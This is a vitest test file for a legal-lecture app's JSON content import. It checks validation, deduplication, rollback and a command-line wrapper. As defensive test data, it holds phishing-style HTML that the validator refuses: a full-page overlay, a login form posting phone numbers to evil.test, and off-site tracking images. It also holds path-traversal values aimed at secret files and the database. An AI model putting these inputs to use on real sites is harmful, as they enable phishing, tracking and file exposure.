import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { fileURLToPath } from 'node:url'
import { sql, type Kysely } from 'kysely'
import { afterEach, beforeEach, describe, expect, it } from 'vitest'
import { runImport } from '../src/content/commands.js'
import { ImportError, importContent, importedText } from '../src/content/import.js'
import { hasContent } from '../src/content/seed.js'
import { dailyTalks, lawyers as demoLawyers, lectures as demoLectures } from '../src/content/seed-data/index.js'
import type { Database } from '../src/db/types.js'
import { plainNotice } from '../src/domain/notices.js'
import { testDatabases } from './databases.js'
import { addLawyer } from './fixtures.js'
import { buildTestApp, type TestApp } from './helpers.js'
import { printed } from './support/commands.js'

const serverDir = fileURLToPath(new URL('..', import.meta.url))
const EXAMPLE = join(serverDir, 'examples/import.example.json')
const example = () => JSON.parse(readFileSync(EXAMPLE, 'utf8'))

const IMAGE_PROBLEM = 'must be a path in the file store (u/… or static/…, such as static/demo/head/l01.png), or an https:// address'

const OVERLAY_PROBLEM =
  'must not take content out of the page or lay it over other content (position other than static or relative, ' +
  'top/right/bottom/left, inset, z-index, transform, animation, negative margins, <dialog>, popover, <svg>)'
const LOAD_PROBLEM = 'must not hold styles that load anything (url(), image-set(), expression())'
const FORM_PROBLEM = 'must not hold forms or inputs'
const OUTSIDE_PROBLEM = 'may show only pictures and media under {CDN}, such as <img src="{CDN}static/demo/cover/c03.png">'

const lecture = (extra: Record<string, unknown> = {}) => ({ title: '讲堂标题', content: '<p>正文</p>', lawyer: 'k1', ...extra })
const lawyer = (extra: Record<string, unknown> = {}) => ({ key: 'k1', name: '测试律师', ...extra })

/** The problems an import reports; fails the test when it succeeds. */
async function problemsOf(db: Kysely<Database>, json: unknown): Promise<string[]> {
  const error = await importContent(db, json).then(
    () => null,
    (e: unknown) => e,
  )
  expect(error).toBeInstanceOf(ImportError)
  return (error as ImportError).problems
}

type Counted = 'lawyer' | 'lawyer_skill' | 'classroom' | 'notice' | 'banner' | 'instant_notify'

async function rowCount(db: Kysely<Database>, table: Counted): Promise<number> {
  const row = await db.selectFrom(table).select((eb) => eb.fn.countAll().as('n')).executeTakeFirstOrThrow()
  return Number(row.n)
}

describe.each(testDatabases())('the operator’s import ($name)', ({ env }) => {
  let t: TestApp
  beforeEach(async () => {
    t = await buildTestApp({ env: { ...env, PUBLIC_URL: 'https://app.example.cn/' } })
  })
  afterEach(() => t.close())

  const get = (url: string, query?: Record<string, string>) => t.app.inject({ method: 'GET', url: `/api/${url}`, query })

  it('writes the example file: lawyers with their specialities, lectures under them, notices', async () => {
    const file = example()
    const done = await importContent(t.app.db, file)
    expect(done).toEqual({
      lawyers: [
        { key: 'w01', layerId: expect.any(Number) },
        { key: 'w02', layerId: expect.any(Number) },
      ],
      lectures: 2,
      notices: 1,
      banners: 0,
      news: 0,
      kept: { lawyers: [], lectures: 0, notices: 0, banners: 0, news: 0 },
    })
    const [w01, w02] = done.lawyers.map((l) => l.layerId)

    const ofW01 = (await get(`classroom/list/${w01}`)).json().data
    expect(ofW01.list).toEqual([
      expect.objectContaining({
        title: file.lectures[0].title,
        crtTime: '2026-12-20 09:30:00',
        image: 'https://app.example.cn/cdn/static/demo/cover/c03.png',
        layer: { layerId: w01, name: '沈知行', officeName: '明衡律师事务所' },
      }),
    ])
    const detail = (await get(`classroom/detail/${ofW01.list[0].classroomId}`)).json().data
    expect(detail.content).toContain('src="https://app.example.cn/cdn/static/demo/cover/c03.png"')
    expect(detail.skill).toEqual([{ name: '合同纠纷' }, { name: '债权债务' }])

    const lawyerW02 = (await get(`layer/info/${w02}`)).json().data
    expect(lawyerW02).toMatchObject({ name: '许清禾', head: '', practiceAddress: { p: '浙江省', c: '宁波市', a: '鄞州区' } })

    const notices = (await get('notice/list', { type: 'SYS' })).json().data
    expect(notices.list).toEqual([
      {
        noticeId: expect.any(String),
        title: '新增两位入驻律师',
        // Plain text in the file: shown as written, line breaks kept, its markup characters text.
        content: file.notices[0].content,
        contentHtml: plainNotice(file.notices[0].content).content,
        crtTime: '2026-12-20 10:00:00',
      },
    ])
  })

  it.each([
    ['its title', 'T', '没写借条'],
    ['its lawyer’s name', 'L', '沈知行'],
  ])('makes an imported lecture findable by %s', async (_, type, keyword) => {
    await importContent(t.app.db, example())
    const res = await get('classroom/list', {
      page: '1',
      size: '10',
      'search[0].searchType': type,
      'search[0].searchContent': keyword,
    })
    expect(res.json().data.list.map((r: { title: string }) => r.title)).toEqual(['借钱给朋友没写借条，还能要回来吗'])
  })

  it('dates what has no crtTime with the current China time', async () => {
    const now = new Date('2026-12-23T02:04:05Z')
    await importContent(t.app.db, { lawyers: [lawyer()], lectures: [lecture()], notices: [{ title: '通知', content: '内容' }] }, now)
    const times = [
      ...(await t.app.db.selectFrom('classroom').select('crt_time').execute()),
      ...(await t.app.db.selectFrom('notice').select('crt_time').execute()),
    ]
    expect(times.map((r) => r.crt_time)).toEqual(['2026-12-23 10:04:05', '2026-12-23 10:04:05'])
  })

  it('leaves one copy of everything when the same file is imported twice, and says what it kept', async () => {
    const file = {
      ...example(),
      banners: [
        { position: 'APP_INDEX', image: 'static/demo/cover/c01.png', target: 'lawyer:1' },
        { position: 'APP_COURSE', image: 'static/demo/cover/c02.png' },
      ],
      news: [{ tag: '新规', title: '新规速递', crtTime: '2026-12-20 08:00:00' }, { title: '没有时间的快讯' }],
    }
    const tables: Counted[] = ['lawyer', 'lawyer_skill', 'classroom', 'notice', 'banner', 'instant_notify']
    const first = await importContent(t.app.db, file, new Date('2026-12-21T01:00:00Z'))
    const counts = await Promise.all(tables.map((table) => rowCount(t.app.db, table)))
    const sorts = await t.app.db.selectFrom('banner').select(['id', 'sort']).orderBy('id').execute()

    // Later, so that what the file leaves undated would get another time.
    const second = await importContent(t.app.db, file, new Date('2026-12-22T01:00:00Z'))
    expect(await Promise.all(tables.map((table) => rowCount(t.app.db, table)))).toEqual(counts)
    expect(await t.app.db.selectFrom('banner').select(['id', 'sort']).orderBy('id').execute()).toEqual(sorts)
    expect(second).toEqual({
      lawyers: [],
      lectures: 0,
      notices: 0,
      banners: 0,
      news: 0,
      kept: { lawyers: first.lawyers, lectures: 2, notices: 1, banners: 2, news: 2 },
    })
    expect(importedText(second, true)).toBe(
      `0 lawyers, 0 lectures and 0 notices; kept 2 lawyers (w01 → layerId ${first.lawyers[0]!.layerId}, ` +
        `w02 → layerId ${first.lawyers[1]!.layerId}), 2 lectures, 1 notice, 2 banners and 2 news lines already there`,
    )
  })

  it('keeps what is found as it is, and adds the new under a lawyer it kept', async () => {
    const done = await importContent(t.app.db, { lawyers: [lawyer()], lectures: [lecture({ key: 'c1' })] })
    const layerId = done.lawyers[0]!.layerId
    // The operator renames both in the workspace; the file still has the old names.
    await t.app.db.updateTable('lawyer').set({ name: '改过的名字' }).where('id', '=', layerId).execute()
    await t.app.db.updateTable('classroom').set({ title: '改过的标题' }).where('import_key', '=', 'c1').execute()

    const again = await importContent(t.app.db, {
      lawyers: [lawyer({ name: '测试律师', officeName: '新事务所' })],
      lectures: [lecture({ key: 'c1' }), lecture({ title: '新的一讲', crtTime: '2026-12-24 09:00:00' })],
    })
    expect(again.kept).toMatchObject({ lawyers: [{ key: 'k1', layerId }], lectures: 1 })
    expect(again.lectures).toBe(1)
    expect(await t.app.db.selectFrom('lawyer').select(['name', 'office_name']).execute()).toEqual([{ name: '改过的名字', office_name: '' }])
    const rows = await t.app.db.selectFrom('classroom').select(['title', 'lawyer_id']).orderBy('id').execute()
    expect(rows).toEqual([
      { title: '改过的标题', lawyer_id: layerId },
      { title: '新的一讲', lawyer_id: layerId },
    ])
  })

  it.each([
    ['the same key, whatever else changed', { key: 'c1', title: '标题一' }, { key: 'c1', title: '改名了', crtTime: '2026-12-01 00:00:00' }, 0],
    ['no key: the same lawyer, title and crtTime', { crtTime: '2026-12-20 09:30:00' }, { crtTime: '2026-12-20 09:30:00' }, 0],
    ['no key and no crtTime: the same lawyer and title', {}, {}, 0],
    ['no key: the same title at another crtTime', { crtTime: '2026-12-20 09:30:00' }, { crtTime: '2026-12-21 09:30:00' }, 1],
    ['no key: another title', {}, { title: '另一讲' }, 1],
    ['another key, the same title and crtTime', { key: 'c1', crtTime: '2026-12-20 09:30:00' }, { key: 'c2', crtTime: '2026-12-20 09:30:00' }, 1],
  ])('takes a lecture of a later file for one already there by %s', async (_, before, after, addedNow) => {
    await importContent(t.app.db, { lawyers: [lawyer()], lectures: [lecture(before)] })
    const again = await importContent(t.app.db, { lawyers: [lawyer()], lectures: [lecture(after)] })
    expect([again.lectures, again.kept.lectures]).toEqual([addedNow, 1 - addedNow])
    expect(await rowCount(t.app.db, 'classroom')).toBe(1 + addedNow)
  })

  it('finds a lecture put under an existing lawyer by layerId again, and adds one named twice in a file once', async () => {
    const existing = await addLawyer(t.app.db, { name: '老律师' })
    const file = { lectures: [lecture({ lawyer: undefined, layerId: existing }), lecture({ lawyer: undefined, layerId: existing })] }
    expect((await importContent(t.app.db, file)).kept.lectures).toBe(1)
    expect((await importContent(t.app.db, file)).kept.lectures).toBe(2)
    expect(await rowCount(t.app.db, 'classroom')).toBe(1)
  })

  it('adds one copy when the same file is imported twice at the same moment', async () => {
    const results = await Promise.all([importContent(t.app.db, example()), importContent(t.app.db, example())])
    expect(results.map((r) => r.lawyers.length).sort()).toEqual([0, 2])
    expect(await rowCount(t.app.db, 'lawyer')).toBe(2)
    expect(await rowCount(t.app.db, 'classroom')).toBe(2)
    expect(await rowCount(t.app.db, 'notice')).toBe(1)
  })

  it('puts a lecture under a lawyer already in the database by layerId', async () => {
    const existing = await addLawyer(t.app.db, { name: '老律师' })
    await importContent(t.app.db, { lectures: [lecture({ lawyer: undefined, layerId: existing, title: '已有律师的新讲堂' })] })
    const list = (await get(`classroom/list/${existing}`)).json().data.list
    expect(list.map((r: { title: string }) => r.title)).toEqual(['已有律师的新讲堂'])
  })

  it('files each of many lectures, written many to a statement, with its own title, key and time', async () => {
    // More than one statement's worth, keyed and unkeyed mixed, and one already there among them.
    await importContent(t.app.db, { lawyers: [lawyer()], lectures: [lecture({ key: 'l-7', title: '第7讲 已在', crtTime: '2024-06-01 00:00:00' })] })
    const lectures = Array.from({ length: 450 }, (_, i) => ({
      ...lecture({ title: `第${i}讲 ${i % 2 ? '劳动' : '婚姻'}` }),
      ...(i % 3 === 0 ? {} : { key: `l-${i}` }),
      crtTime: `2025-01-01 00:${String(Math.floor(i / 60)).padStart(2, '0')}:${String(i % 60).padStart(2, '0')}`,
    }))
    const done = await importContent(t.app.db, { lawyers: [lawyer()], lectures })
    expect([done.lectures, done.kept.lectures]).toEqual([449, 1])

    const rows = await t.app.db.selectFrom('classroom').select(['id', 'title', 'import_key', 'crt_time']).where('crt_time', '>=', '2025').execute()
    const expected = lectures.filter((_, i) => i !== 7).map((l) => [l.title, l.key ?? null, l.crtTime])
    expect(rows.map((r) => [r.title, r.import_key, r.crt_time]).sort()).toEqual(expected.sort())
    // Each lecture's grams are those of its own title: a keyword finds exactly the lecture it names.
    for (const i of [0, 1, 199, 200, 201, 449]) {
      const found = (await get('classroom/list', { 'search[0].searchType': 'T', 'search[0].searchContent': `第${i}讲` })).json().data
      const id = rows.find((r) => r.title === lectures[i]!.title)!.id
      expect(found.list.map((r: { classroomId: number; title: string }) => [r.classroomId, r.title])).toEqual([[id, lectures[i]!.title]])
    }
    const astray = await sql<{ n: number }>`select count(*) as n from classroom_gram g join classroom c on c.id = g.classroom_id
      where c.title not like '%' || g.gram || '%'`.execute(t.app.db)
    expect(Number(astray.rows[0]!.n)).toBe(0)
  })

  it('files each of many lawyers, written many to a statement, with its own id, key, name and specialities', async () => {
    // More than one statement's worth, with one already there among them.
    await importContent(t.app.db, { lawyers: [lawyer({ key: 'k-7', name: '已在律师' })] })
    const lawyers = Array.from({ length: 450 }, (_, i) => ({ key: `k-${i}`, name: `律师${i}号`, skills: [`专长${i}`, i % 2 ? '劳动' : '婚姻'] }))
    const lectures = lawyers.map((l, i) => ({ ...lecture({ lawyer: l.key, title: `讲堂${i}` }), key: `c-${i}` }))
    const done = await importContent(t.app.db, { lawyers, lectures })
    expect([done.lawyers.length, done.kept.lawyers.map((l) => l.key)]).toEqual([449, ['k-7']])

    const rows = await t.app.db.selectFrom('lawyer').select(['id', 'name', 'import_key']).where('import_key', 'like', 'k-%').execute()
    const byKey = new Map(rows.map((r) => [r.import_key!, r]))
    for (const l of done.lawyers) expect(byKey.get(l.key)).toEqual({ id: l.layerId, name: lawyers[Number(l.key.slice(2))]!.name, import_key: l.key })
    expect(byKey.get('k-7')!.name).toBe('已在律师')

    const skills = await t.app.db.selectFrom('lawyer_skill').select(['lawyer_id', 'name', 'position']).orderBy('lawyer_id').orderBy('position').execute()
    const skillsOf = (id: number) => skills.filter((s) => s.lawyer_id === id).map((s) => s.name)
    for (const i of [0, 1, 199, 200, 201, 449]) expect(skillsOf(byKey.get(`k-${i}`)!.id)).toEqual(i === 7 ? [] : lawyers[i]!.skills)
    // Each lecture is under the lawyer its file named.
    const under = await t.app.db.selectFrom('classroom').select(['lawyer_id', 'import_key']).where('import_key', 'like', 'c-%').execute()
    expect(under.map((r) => [r.import_key, r.lawyer_id]).sort()).toEqual(lectures.map((l) => [l.key, byKey.get(l.lawyer)!.id]).sort())
    // Each lawyer's grams are those of their own name.
    const astray = await sql<{ n: number }>`select count(*) as n from lawyer_gram g join lawyer l on l.id = g.lawyer_id
      where l.name not like '%' || g.gram || '%'`.execute(t.app.db)
    expect(Number(astray.rows[0]!.n)).toBe(0)
    const grammed = await sql<{ n: number }>`select count(distinct lawyer_id) as n from lawyer_gram`.execute(t.app.db)
    expect(Number(grammed.rows[0]!.n)).toBe(await rowCount(t.app.db, 'lawyer'))
  })

  it('writes nothing from a file with one bad lecture among good ones', async () => {
    const file = example()
    file.lectures.push(lecture({ lawyer: 'w01' }), lecture({ lawyer: 'w01', title: '' }))
    expect(await problemsOf(t.app.db, file)).toEqual(['lectures[3].title: must not be empty'])
    expect(await hasContent(t.app.db)).toBe(false)
  })

  it('writes nothing when the database fails after part of the file went in', async () => {
    // Notices go in last: without their table, the lawyers and lectures before them must go too.
    await sql`DROP TABLE notice`.execute(t.app.db)
    await expect(importContent(t.app.db, example())).rejects.toThrow()
    expect(await rowCount(t.app.db, 'lawyer')).toBe(0)
    expect(await rowCount(t.app.db, 'lawyer_skill')).toBe(0)
    expect(await rowCount(t.app.db, 'classroom')).toBe(0)
  })

  it('reports every problem of a file at once, each by its place', async () => {
    const problems = await problemsOf(t.app.db, {
      lawyers: [lawyer(), lawyer({ name: '   ' }), lawyer({ key: 'k2', skills: ['合同纠纷', '合同纠纷'] })],
      lectures: [lecture({ titel: '拼错' }), lecture({ image: 'static/../secret.png' }), lecture({ crtTime: '2026-1-2' })],
      notices: [{ title: '通知' }],
      extra: true,
    })
    expect(problems).toEqual([
      'extra: is not a field the import knows',
      'lawyers[1].name: must not be empty',
      'lawyers[2].skills: names the same entry twice',
      'lectures[0].titel: is not a field the import knows',
      `lectures[1].image: ${IMAGE_PROBLEM}`,
      'lectures[2].crtTime: must be a time written like 2026-01-31 09:30:00',
      'notices[0].content: is missing',
    ])
  })

  it.each([
    [
      'a lecture laid over the whole app',
      { lectures: [lecture({ content: '<div style="position:fixed;inset:0;z-index:9999;background:#fff"><a href="https://evil.test/">点此领取</a></div>' })] },
      `lectures[0].content: ${OVERLAY_PROBLEM}`,
    ],
    [
      'an introduction with a form posting to another site',
      { lawyers: [lawyer({ info: '<form action="https://evil.test/login" method="post"><input name="mobile"><button>登录</button></form>' })], lectures: [] },
      `lawyers[0].info: ${FORM_PROBLEM}`,
    ],
    ['a picture from another site', { lectures: [lecture({ content: '<p><img src="https://evil.test/track.png"></p>' })] }, `lectures[0].content: ${OUTSIDE_PROBLEM}`],
    ['a data: picture', { lectures: [lecture({ content: '<img src="data:image/png;base64,iVBORw0KGgo=">' })] }, `lectures[0].content: ${OUTSIDE_PROBLEM}`],
    ['a picture not written under {CDN}', { lectures: [lecture({ content: '<img src="static/demo/cover/c03.png">' })] }, `lectures[0].content: ${OUTSIDE_PROBLEM}`],
    ['a picture climbing out of {CDN}', { lectures: [lecture({ content: '<img src="{CDN}../api/user/info">' })] }, `lectures[0].content: ${OUTSIDE_PROBLEM}`],
    [
      'a srcset with a picture from another site',
      { lectures: [lecture({ content: '<img src="{CDN}u/a.png" srcset="{CDN}u/a@2x.png 2x, https://evil.test/b.png 3x">' })] },
      `lectures[0].content: ${OUTSIDE_PROBLEM}`,
    ],
    ['a style that loads a picture', { lectures: [lecture({ content: '<p style="background:url({CDN}u/a.png)">正文</p>' })] }, `lectures[0].content: ${LOAD_PROBLEM}`],
    [
      'several kinds at once, in one problem',
      { lectures: [lecture({ content: '<p style="position:absolute;background:url(https://evil.test/a.png)"><input></p><img src="https://evil.test/b.png">' })] },
      `lectures[0].content: ${OVERLAY_PROBLEM}; ${LOAD_PROBLEM}; ${FORM_PROBLEM}; ${OUTSIDE_PROBLEM}`,
    ],
  ])('refuses %s and writes nothing', async (_, json, problem) => {
    expect(await problemsOf(t.app.db, { lawyers: [lawyer()], ...json })).toEqual([problem])
    expect(await hasContent(t.app.db)).toBe(false)
  })

  it('reports rich text by its place among the other problems of the file', async () => {
    const problems = await problemsOf(t.app.db, {
      lawyers: [lawyer(), lawyer({ key: 'k2', info: '<p>简介</p><select><option>是</option></select>' })],
      lectures: [lecture(), lecture({ title: '' }), lecture({ content: '<p style="transform:scale(20)">正文</p>' })],
    })
    expect(problems).toEqual(['lectures[1].title: must not be empty', `lawyers[1].info: ${FORM_PROBLEM}`, `lectures[2].content: ${OVERLAY_PROBLEM}`])
  })

  it('takes honest formatting and pictures under {CDN} as written', async () => {
    const content =
      '<h3>要点</h3><p style="color:#c00;text-align:center;margin:0 auto 12px;position:relative"><strong>加粗</strong></p>' +
      '<ol><li>第一</li></ol><table border="1" style="width:100%"><tbody><tr><td bgcolor="#eee">格</td></tr></tbody></table>' +
      '<p><a href="https://www.npc.gov.cn/">法律法规</a><img src="{CDN}static/demo/cover/c03.png" srcset="{CDN}u/a.png 1x, {CDN}u/b.png 2x" /></p>'
    const info = '<p style="font-weight:bold;padding:4px">执业八年</p>'
    const done = await importContent(t.app.db, { lawyers: [lawyer({ info })], lectures: [lecture({ content })] })
    const layerId = done.lawyers[0]!.layerId
    const [row] = (await get(`classroom/list/${layerId}`)).json().data.list
    const served = (await get(`classroom/detail/${row.classroomId}`)).json().data.content
    expect(served).toBe(content.split('{CDN}').join('https://app.example.cn/cdn/'))
    expect((await get(`layer/info/${layerId}`)).json().data.info).toBe(info)
  })

  it('takes every demo lecture, daily talk and lawyer introduction', async () => {
    const file = {
      lawyers: demoLawyers.map((l) => ({ key: l.key, name: l.name, info: l.info })),
      lectures: [...demoLectures, ...dailyTalks].map((l) => ({ title: l.title, content: l.content, lawyer: l.lawyer })),
    }
    const done = await importContent(t.app.db, file)
    expect(done.lectures).toBe(demoLectures.length + dailyTalks.length)
  })

  it('reports the problems of every entry, however many', async () => {
    const lectures = Array.from({ length: 12 }, () => lecture({ title: '' }))
    const problems = await problemsOf(t.app.db, { lawyers: [lawyer()], lectures })
    expect(problems).toEqual(lectures.map((_, i) => `lectures[${i}].title: must not be empty`))
  })

  it.each([
    ['a file that is not an object', [], 'file: must be an object'],
    ['a file with nothing in it', {}, 'file: holds no lawyers, lectures, notices, banners or news'],
    ['a key used twice', { lawyers: [lawyer(), lawyer()] }, 'lawyers[1].key: "k1" is the key of lawyers[0] too'],
    ['a lecture key used twice', { lawyers: [lawyer()], lectures: [lecture({ key: 'c1' }), lecture({ key: 'c1', title: '另一讲' })] }, 'lectures[1].key: "c1" is the key of lectures[0] too'],
    ['a lecture key with a slash', { lawyers: [lawyer()], lectures: [lecture({ key: 'a/b' })] }, 'lectures[0].key: may hold only letters, digits, "_" and "-"'],
    ['a key with a space', { lawyers: [lawyer({ key: 'k 1' })] }, 'lawyers[0].key: may hold only letters, digits, "_" and "-"'],
    ['a lecture naming a key not in the file', { lectures: [lecture({ lawyer: 'k9' })] }, 'lectures[0].lawyer: no lawyer of this file has the key "k9"'],
    ['a lecture naming no lawyer', { lectures: [lecture({ lawyer: undefined })] }, 'lectures[0]: names no lawyer; give lawyer (a key of this file) or layerId'],
    ['a lecture naming two', { lawyers: [lawyer()], lectures: [lecture({ layerId: 1 })] }, 'lectures[0]: give either lawyer (a key of this file) or layerId, not both'],
    ['a lawyer id not in the database', { lectures: [lecture({ lawyer: undefined, layerId: 4242 })] }, 'lectures[0].layerId: there is no lawyer 4242 in the database'],
    ['a day that does not exist', { lawyers: [lawyer()], lectures: [lecture({ crtTime: '2026-02-30 10:00:00' })] }, 'lectures[0].crtTime: 2026-02-30 10:00:00 is not a real time'],
    ['a title too long', { lawyers: [lawyer()], lectures: [lecture({ title: '长'.repeat(201) })] }, 'lectures[0].title: must be at most 200 characters long'],
    ['a picture outside the file store', { lawyers: [lawyer({ head: 'data/chenghenglv.db' })] }, `lawyers[0].head: ${IMAGE_PROBLEM}`],
    ['a picture over plain http', { lawyers: [lawyer({ head: 'http://example.cn/a.png' })] }, `lawyers[0].head: ${IMAGE_PROBLEM}`],
    ['a rating above 5', { lawyers: [lawyer({ serviceScore: 5.5 })] }, 'lawyers[0].serviceScore: must be at most 5'],
    ['a count that is not whole', { lawyers: [lawyer({ serviceNum: 1.5 })] }, 'lawyers[0].serviceNum: must be a whole number'],
    ['lectures that are not a list', { lectures: 'none' }, 'lectures: must be a list'],
  ])('refuses %s and writes nothing', async (_, json, problem) => {
    expect(await problemsOf(t.app.db, json)).toEqual([problem])
    expect(await hasContent(t.app.db)).toBe(false)
  })
})

describe('npm run db:import', () => {
  let dir: string
  beforeEach(() => {
    dir = mkdtempSync(join(tmpdir(), 'chl-import-'))
  })
  afterEach(() => rmSync(dir, { recursive: true, force: true }))

  /** Runs the command as npm would: in the workspace, with INIT_CWD where the operator typed it. */
  const run = async (...args: string[]) => {
    const out = printed()
    const status = await runImport(args, { ...process.env, DATA_DIR: join(dir, 'data'), INIT_CWD: dir, DATABASE_URL: '' }, out)
    return { status, stdout: out.stdout, stderr: out.stderr }
  }

  it('imports a file named relative to where it was typed and says what it wrote', async () => {
    writeFileSync(join(dir, 'content.json'), readFileSync(EXAMPLE))
    const ok = await run('content.json')
    expect(ok.status).toBe(0)
    expect(ok.stdout.trim()).toMatch(/^Imported 2 lawyers \(w01 → layerId \d+, w02 → layerId \d+\), 2 lectures and 1 notice from content\.json\.$/)
    const again = await run('content.json')
    expect(again.status).toBe(0)
    expect(again.stdout.trim()).toMatch(
      /^Imported 0 lawyers, 0 lectures and 0 notices; kept 2 lawyers \(w01 → layerId \d+, w02 → layerId \d+\), 2 lectures and 1 notice already there from content\.json\.$/,
    )
  })

  it.each([
    ['a file with a bad entry', 'bad.json', JSON.stringify({ notices: [{ title: '', content: 'x' }] }), /Nothing was imported; bad\.json has 1 problem:\n {2}notices\[0\]\.title: must not be empty/],
    ['a file that is not JSON', 'broken.json', '{', /^broken\.json is not valid JSON: /],
    ['a file that is not there', 'missing.json', null, /^Cannot read missing\.json: /],
    ['no file named', '', null, /^Usage: npm run db:import -- <file\.json>/],
  ])('exits 1 for %s, with the reason on stderr', async (_, name, content, message) => {
    if (content !== null) writeFileSync(join(dir, name), content)
    const failed = await run(...(name ? [name] : []))
    expect(failed.status).toBe(1)
    expect(failed.stdout).toBe('')
    expect(failed.stderr).toMatch(message)
  })
})
